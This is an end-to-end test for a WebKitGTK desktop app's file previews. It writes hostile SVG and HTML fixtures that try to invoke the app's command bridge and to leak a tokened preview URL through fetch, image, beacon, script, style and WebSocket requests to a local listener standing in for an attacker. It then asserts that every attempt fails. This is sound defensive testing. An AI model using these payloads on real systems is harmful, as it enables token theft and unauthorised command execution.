// Hostile files in the real WebKitGTK window under Xvfb, with the real preview server and
// the shell's own page policy: an SVG image carrying scripts, handlers, external
// references and a script link shows as an image in the Files screen and in a detached
// viewer window (920 × 720, centred on the screen), and nothing in it runs or fetches; an
// HTML page whose scripts run in their sandboxed frame reaches no command by any road, and
// cannot send its preview address (which carries the preview server's token) to another
// site, a loopback listener standing for one;
// a PDF is drawn by pdf.js and a FITS image from bytes fetched from its preview address.
// Needs xdotool (scripts/setup installs it).
import assert from 'node:assert/strict';
import { existsSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { fitsImage, HOSTILE_ATTEMPTS, startApp, until } from './harness.mjs';
import { cloudOffLayout, readDebugLog, xdotool } from './window-helpers.mjs';

let app;
let base;
let listener;
const hits = [];

before(async () => {
  // Under Xvfb, WebKit's accelerated compositing never reaches the X window; the window
  // draws without it, as in the window smoke test.
  app = await startApp({ WEBKIT_DISABLE_COMPOSITING_MODE: '1', WEBKIT_DISABLE_DMABUF_RENDERER: '1' });
  base = await app.baseWorkspace();
  listener = http.createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(204);
    res.end();
  });
  await new Promise((r) => listener.listen(0, '127.0.0.1', r));
});

after(async () => {
  await app?.stop();
  if (listener) await new Promise((r) => listener.close(r));
});

const debugLog = () => readDebugLog(app);

const inPage = (script, label = 'main') => app.evaluate(script, label);

// Waits until `script` answers a truthy value in the window's page.
const pageUntil = (script, what, label = 'main', ms = 20000) =>
  until(
    () => inPage(script, label).catch(() => null),
    () => `timed out waiting for ${what} in ${label}; debug log:\n${debugLog()}`,
    ms,
  );

// The screen's own buttons come first: the sidebar's library column lists the same files.
const clickButton = (text, label = 'main') =>
  pageUntil(
    `const named = (root) => [...root.querySelectorAll('button')].find((b) => b.textContent.includes(${JSON.stringify(text)}));
     const main = document.querySelector('main');
     const b = (main && named(main)) || named(document);
     if (!b) return false; b.click(); return true;`,
    `a button "${text}"`,
    label,
  );

// The SVG image's state in a page: loaded and decoded at its own size, and never drawn
// into the page itself.
const IMAGE_STATE = `const img = document.querySelector('section.file-viewer img.fv-image');
  if (!img || !img.complete || img.naturalWidth === 0) return null;
  return { src: img.src, width: img.naturalWidth, inline: document.querySelectorAll('.fv-body svg, .fv-body object, .fv-body embed').length };`;

// A one-page PDF with a filled green rectangle, its cross-reference table at the right
// byte offsets.
function onePagePdf() {
  const stream = '0 0.6 0.3 rg 20 20 160 60 re f';
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 100] /Contents 4 0 R >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
  ];
  let text = '%PDF-1.4\n';
  const offsets = objects.map((body, i) => {
    const at = text.length;
    text += `${i + 1} 0 obj\n${body}\nendobj\n`;
    return at;
  });
  const xref = text.length;
  text += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const at of offsets) text += `${String(at).padStart(10, '0')} 00000 n \n`;
  text += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return text;
}

test('files preview in the window: hostile ones inertly, also in a centred detached viewer window; a PDF and a FITS image from the preview server', async () => {
  const out = `http://127.0.0.1:${listener.address().port}`;
  const marker = (road) => `MARKER-window-${road}.txt`;
  const write = (road) => `top.__vexa.invoke('write_workspace_file', {path: '${marker(road)}', content: 'x', root: 'base'})`;
  writeFileSync(
    path.join(base, 'hostile-window.svg'),
    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="160" height="100" onload="fetch('${out}/onload'); ${write('svg')}">
  <style>@import url(${out}/style.css);</style>
  <script>fetch('${out}/script'); ${write('svg')};</script>
  <rect width="160" height="100" fill="#2a7" />
  <image href="${out}/external.png" width="20" height="20" />
  <image xlink:href="${out}/legacy.png" x="20" width="20" height="20" />
  <use href="${out}/sprite.svg#icon" />
  <a href="javascript:fetch('${out}/link')"><rect x="40" y="40" width="80" height="40" fill="#c33" /></a>
  <foreignObject width="160" height="100"><iframe xmlns="http://www.w3.org/1999/xhtml" src="${out}/frame"></iframe></foreignObject>
</svg>`,
  );
  // The HTML page's scripts do run, inside the preview frame's sandbox; each road tries
  // to write a marker file, others try to send the page's address to the listener, and
  // the page reports what it tried to the window by a message (the one thing it may send).
  writeFileSync(
    path.join(base, 'hostile-window.html'),
    `<!doctype html><html><body><p>hostile page</p><script>
  ${HOSTILE_ATTEMPTS}
  const args = (road) => JSON.stringify({ path: 'MARKER-window-' + road + '.txt', content: 'x', root: 'base' });
  attempt('parent', () => parent.__vexa.invoke('write_workspace_file', JSON.parse(args('parent'))));
  attempt('top', () => top.__vexa.invoke('write_workspace_file', JSON.parse(args('top'))));
  attempt('handlers', () => window.webkit.messageHandlers.vexa.postMessage(args('handlers')));
  attempt('fetch', () => fetch('quamor://app/__invoke/write_workspace_file', { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: args('fetch') }));
  attempt('postMessage', () => parent.postMessage({ cmd: 'write_workspace_file', args: JSON.parse(args('post')) }, '*'));
  attempt('topNavigation', () => { top.location.href = 'quamor://app/files?navigated'; });
  attempt('open', () => { const w = window.open('quamor://app/files?popup'); if (!w) throw new Error('refused'); });
  const leak = encodeURIComponent(location.href);
  attempt('leakFetch', () => fetch('${out}/leak-fetch?' + leak, { mode: 'no-cors' }));
  attempt('leakImage', () => new Promise((resolve, reject) => { const i = new Image(); i.onload = resolve; i.onerror = () => reject(new Error('refused')); i.src = '${out}/leak-image?' + leak; }));
  attempt('leakBeacon', () => { if (!navigator.sendBeacon('${out}/leak-beacon?' + leak, 'x')) throw new Error('refused'); });
  attempt('leakScript', () => new Promise((resolve, reject) => { const s = document.createElement('script'); s.onload = resolve; s.onerror = () => reject(new Error('refused')); s.src = '${out}/leak-script?' + leak; document.head.append(s); }));
  attempt('leakStyle', () => new Promise((resolve, reject) => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = resolve; l.onerror = () => reject(new Error('refused')); l.href = '${out}/leak-style?' + leak; document.head.append(l); }));
  attempt('leakSocket', () => { new WebSocket('${out.replace('http:', 'ws:')}/leak-socket?' + leak); });
  Promise.allSettled(settle).then(() => parent.postMessage('preview-report:' + tries.join(','), '*'));
</script></body></html>`,
  );

  writeFileSync(path.join(base, 'figure-window.pdf'), onePagePdf());
  writeFileSync(path.join(base, 'm31-window.fits'), fitsImage());

  await cloudOffLayout(app);
  await inPage(`history.pushState(null, '', '/files'); dispatchEvent(new PopStateEvent('popstate')); return true;`);
  await pageUntil(`return !!document.querySelector('[data-screen="files"]');`, 'the Files screen');

  // The SVG in the main window: an image from the preview server, drawn at its size.
  await clickButton('hostile-window.svg');
  const shown = await pageUntil(IMAGE_STATE, 'the SVG image from its preview address');
  assert.match(shown.src, /^http:\/\/127\.0\.0\.1:\d+\//);
  assert.equal(shown.width, 160);
  assert.equal(shown.inline, 0);

  // Its own window: labelled "viewer-…", titled after the file, 920 × 720 in the middle of
  // the screen.
  await clickButton('Open in a Quamor window');
  const label = await until(async () => {
    const reply = await app.invoke('plugin:window|get_all_windows');
    return (reply.ok ?? []).find((l) => l.startsWith('viewer-'));
  }, 'no viewer window was opened');
  assert.match(label, /^viewer-[0-9a-f-]{36}$/);
  const id = await until(() => {
    try {
      return xdotool('search', '--onlyvisible', '--name', '^hostile-window\\.svg').split('\n')[0];
    } catch {
      return null;
    }
  }, 'no visible window is titled after hostile-window.svg');
  assert.equal(xdotool('getwindowname', id), 'hostile-window.svg — Quamor');
  const [screenWidth, screenHeight] = xdotool('getdisplaygeometry').split(' ').map(Number);
  // The window manager-less X server applies the position GTK asks for after mapping;
  // wait for the geometry to settle where centring puts it.
  const expected = { X: Math.round((screenWidth - 920) / 2), Y: Math.round((screenHeight - 720) / 2), WIDTH: 920, HEIGHT: 720 };
  let geometry = {};
  await until(() => {
    geometry = Object.fromEntries(
      xdotool('getwindowgeometry', '--shell', id)
        .split('\n')
        .map((line) => line.split('='))
        .map(([k, v]) => [k, Number(v)]),
    );
    return ['X', 'Y', 'WIDTH', 'HEIGHT'].every((k) => Math.abs(geometry[k] - expected[k]) <= 1);
  }, 'the viewer window never sat centred at 920 × 720').catch((e) => {
    throw new Error(`${e.message}: it is at ${JSON.stringify(geometry)}, expected ${JSON.stringify(expected)}`);
  });
  const detached = await pageUntil(IMAGE_STATE, 'the SVG image in the viewer window', label);
  assert.match(detached.src, /^http:\/\/127\.0\.0\.1:\d+\//);
  assert.equal(detached.inline, 0);
  assert.equal(await inPage(`return location.pathname;`, label), '/detached');

  // The HTML page in the main window, framed from the preview server in its sandbox.
  await inPage(`window.__previewReports = [];
    addEventListener('message', (e) => { if (typeof e.data === 'string' && e.data.startsWith('preview-report:')) window.__previewReports.push(e.data.slice(15)); });
    return true;`);
  await clickButton('hostile-window.html');
  const frame = await pageUntil(
    `const f = document.querySelector('iframe[title="HTML preview"]'); return f && { sandbox: f.getAttribute('sandbox'), src: f.src };`,
    'the HTML preview frame',
  );
  assert.equal(frame.sandbox, 'allow-scripts');
  assert.match(frame.src, /^http:\/\/127\.0\.0\.1:\d+\//);
  const tried = await pageUntil(`return window.__previewReports[0];`, "the hostile page's report");
  for (const road of [
    'parent',
    'top',
    'handlers',
    'fetch',
    'topNavigation',
    'open',
    'leakFetch',
    'leakImage',
    'leakBeacon',
    'leakScript',
    'leakStyle',
    'leakSocket',
  ]) {
    assert.match(tried, new RegExp(`${road}:`), `the hostile page did not try ${road}: ${tried}`);
  }
  // The page's own policy refused every road to the listener before it was sent.
  for (const road of ['leakFetch', 'leakImage', 'leakScript', 'leakStyle']) {
    assert.doesNotMatch(tried, new RegExp(`${road}:answered`), `the ${road} road reached the listener: ${tried}`);
  }

  // A PDF: pdf.js in the window reads it from the preview server and draws its page.
  await clickButton('figure-window.pdf');
  const pdf = await pageUntil(
    `const c = document.querySelector('section.file-viewer canvas.fv-pdf-page[data-drawn]');
     const failure = document.querySelector('section.file-viewer .fv-pdf p.error');
     if (failure) return { error: failure.textContent };
     if (!c) return null;
     const g = document.createElement('canvas').getContext('2d');
     g.canvas.width = c.width; g.canvas.height = c.height; g.drawImage(c, 0, 0);
     const px = g.getImageData(Math.floor(c.width / 2), Math.floor(c.height / 2), 1, 1).data;
     if (px[3] === 0) return null; // not drawn yet
     return { width: c.width, height: c.height, centre: [px[0], px[1], px[2]] };`,
    'the PDF page drawn',
  );
  assert.equal(pdf.error, undefined, `the PDF view failed: ${pdf.error}`);
  assert.deepEqual([pdf.width, pdf.height], [300, 150]);
  assert.ok(pdf.centre[1] > 100 && pdf.centre[0] < 40, `the page's centre is not the green rectangle: ${pdf.centre}`);

  // A byte kind: the FITS image's bytes are fetched from its preview address, not read as
  // base64 through the bridge, and the viewer draws them.
  await clickButton('m31-window.fits');
  // Its viewer's code is loaded on first use and its bytes come from the preview server;
  // under a full test run this wait once ran past the usual 20 s, so it has a minute.
  let viewer = '';
  await until(
    async () => {
      const seen = await inPage(`const v = document.querySelector('section.file-viewer'); return v ? v.innerText : '(no viewer)';`).catch(() => null);
      if (typeof seen === 'string') viewer = seen;
      return /4 × 3 · M31/.test(viewer);
    },
    () => `timed out waiting for the FITS image drawn in main; the viewer read:\n${viewer.slice(0, 600)}\ndebug log:\n${debugLog()}`,
    60000,
  );
  const fetched = await inPage(
    `return performance.getEntriesByType('resource').map((e) => e.name).filter((n) => /^http:\\/\\/127\\.0\\.0\\.1:\\d+\\/.*m31-window\\.fits$/.test(n));`,
  );
  assert.equal(fetched.length, 1, `the FITS bytes did not come from the preview server: ${JSON.stringify(fetched)}`);

  // Nothing reached the listener (the page's address least of all), no marker was written,
  // the main window still shows the Files screen and no other window opened.
  await app.answer('log_debug', { message: 'window viewer e2e settled' });
  assert.deepEqual(hits, [], `the listener was reached: ${hits.join(', ')}`);
  for (const road of ['svg', 'parent', 'top', 'handlers', 'fetch', 'post']) {
    assert.equal(existsSync(path.join(base, marker(road))), false, `the ${road} road wrote its marker (${tried})`);
  }
  assert.equal(await inPage(`return location.pathname + location.search;`), '/files');
  const windows = (await app.invoke('plugin:window|get_all_windows')).ok;
  assert.deepEqual([...windows].sort(), [label, 'main'].sort());
});
